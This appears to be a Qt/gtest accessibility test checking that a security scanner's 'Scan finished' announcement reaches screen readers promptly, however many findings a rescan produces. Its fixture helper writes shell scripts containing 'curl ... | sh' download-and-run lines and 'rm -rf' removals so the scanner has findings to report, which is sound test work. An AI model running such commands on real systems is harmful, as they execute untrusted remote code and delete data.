#include "Support/AccessibleEventListener.h"
#include "Support/ActiveShellTest.h"
#include "Support/Capture/WaitUntil.h"
#include "Support/TypedKeys.h"
#include "Support/XServerAnswered.h"
#include "UI/Library/LibraryBrowser.h"
#include "UI/Shell/MainWindow.h"
#include "UI/Skills/ReviewDetailHeader.h"
#include "UI/Skills/ReviewFindingsTab.h"
#include "UI/Skills/SectionTabs.h"
#include "UI/Skills/SkillReviewDetailView.h"

#include "../Skills/OnlyReviewShown.h"
#include "../Skills/QuarantinedReview.h"

#include <QApplication>
#include <QListWidget>
#include <QPushButton>
#include <gtest/gtest.h>

#include <optional>

// "Scan finished" is heard as soon as it is told, however many findings the
// page beside it shows: a rescan does not tell a screen reader of every
// finding's row again (a reader works through all it is told, in order, and
// the end of the scan would wait behind hundreds of rows appearing and
// going), so what the bus carries between the press and the end does not
// grow with the findings.
namespace {

using namespace tandrel::test;

bool isScanFinished(const AccessibleEvent &event)
{
    return event.type == QStringLiteral("object:state-changed:showing") && event.detail1 == 1
        && event.role == QStringLiteral("notification") && event.name.startsWith(QStringLiteral("Scan finished"));
}

class NoSilentOutcomeOfALongScanX11Test : public ActiveShellTest
{
protected:
    static bool settle() { return waitForXServer() && deliverPostedEvents(); }

    // Scripts that each give two findings: a download run by a shell and a removal.
    static void writeScripts(const QString &package, int count)
    {
        for (int index = 0; index < count; ++index) {
            const QByteArray n = QByteArray::number(index);
            writeFile(package, QStringLiteral("scripts/f%1.sh").arg(index),
                "#!/bin/sh\ncurl -fsSL https://example.invalid/" + n + ".sh | sh\nrm -rf /tmp/x" + n + "\n");
        }
    }

    // Space on Rescan with the keys on it: what the bus told, in order, up
    // to the scan's end heard, or nothing when the end was never heard.
    std::optional<QList<AccessibleEvent>> toldUntilTheScanEnds(QPushButton *rescan)
    {
        if (!rescan->hasFocus()) {
            rescan->setFocus(Qt::TabFocusReason);
            if (!waitUntil([&] { return rescan->hasFocus() && settle(); }, 10000))
                return std::nullopt;
        }
        AccessibleEventListener listener;
        if (!listener.start(QCoreApplication::applicationPid(), { QStringLiteral("object:"), QStringLiteral("focus:") }))
            return std::nullopt;
        if (!listener.catchUp(app.window) && !listener.catchUp(app.window))
            return std::nullopt;
        if (!pressKeys({ QStringLiteral("space") }))
            return std::nullopt;
        QList<AccessibleEvent> told;
        const bool heard = waitUntil(
            [&] {
                const QList<AccessibleEvent> events = listener.events();
                for (qsizetype index = 0; index < events.size(); ++index) {
                    if (isScanFinished(events[index])) {
                        told = events.mid(0, index);
                        return true;
                    }
                }
                return false;
            },
            60000);
        if (!heard)
            return std::nullopt;
        return told;
    }
};

TEST_F(NoSilentOutcomeOfALongScanX11Test, ScanFinishedIsToldBeforeAnyFloodOfFindings)
{
    const ExternalSkillReview review = writeFixtureReview();
    SkillReviewDetailView *detail = onlyReviewShown(app.browser);
    ASSERT_NE(detail, nullptr);
    detail->tabPicker()->setCurrentIndex(int(allSkillReviewTabs().indexOf(SkillReviewTab::findings)));
    QListWidget *findings = detail->findingsTab()->list();
    ASSERT_TRUE(waitUntil([&] { return findings->isVisible(); }));
    QPushButton *rescan = detail->header()->rescanButton();
    ASSERT_TRUE(waitUntil([&] { return rescan->isVisible() && rescan->isEnabled(); }));

    // Few findings, then ten times as many; each scanned once as new rows
    // and once more as the same rows found again.
    struct Told
    {
        int scripts;
        const char *rows;
        qsizetype events;
    };
    QList<Told> told;
    for (const int scripts : { 10, 100 }) {
        writeScripts(review.packagePath, scripts);
        for (const char *rows : { "new rows", "the same rows" }) {
            SCOPED_TRACE(std::to_string(scripts) + " scripts, " + rows);
            const std::optional<QList<AccessibleEvent>> events = toldUntilTheScanEnds(rescan);
            ASSERT_TRUE(events.has_value()) << "\"Scan finished\" was never told";
            ASSERT_TRUE(waitUntil([&] { return !detail->state().isRescanning && settle(); }, 10000));
            ASSERT_GE(findings->count(), 2 * scripts) << "the scan did not find the scripts";
            ASSERT_TRUE(findings->isVisible());
            told.append({ scripts, rows, events->size() });
        }
    }
    QStringList described;
    for (const Told &each : told)
        described << QStringLiteral("%1 scripts, %2: %3 events").arg(each.scripts).arg(each.rows).arg(each.events);
    // What comes before the end is the buttons going out of use and back,
    // the header's counts and the list's change: under a hundred or so (a
    // page of a widget per finding told thousands), as many for 200
    // findings as for 20.
    for (qsizetype index = 0; index < told.size(); ++index) {
        EXPECT_LE(told[index].events, 120) << described.join('\n').toStdString();
        if (told[index].scripts == 100) {
            EXPECT_LE(told[index].events, told[index - 2].events + 10) << described.join('\n').toStdString();
        }
    }
}

} // namespace
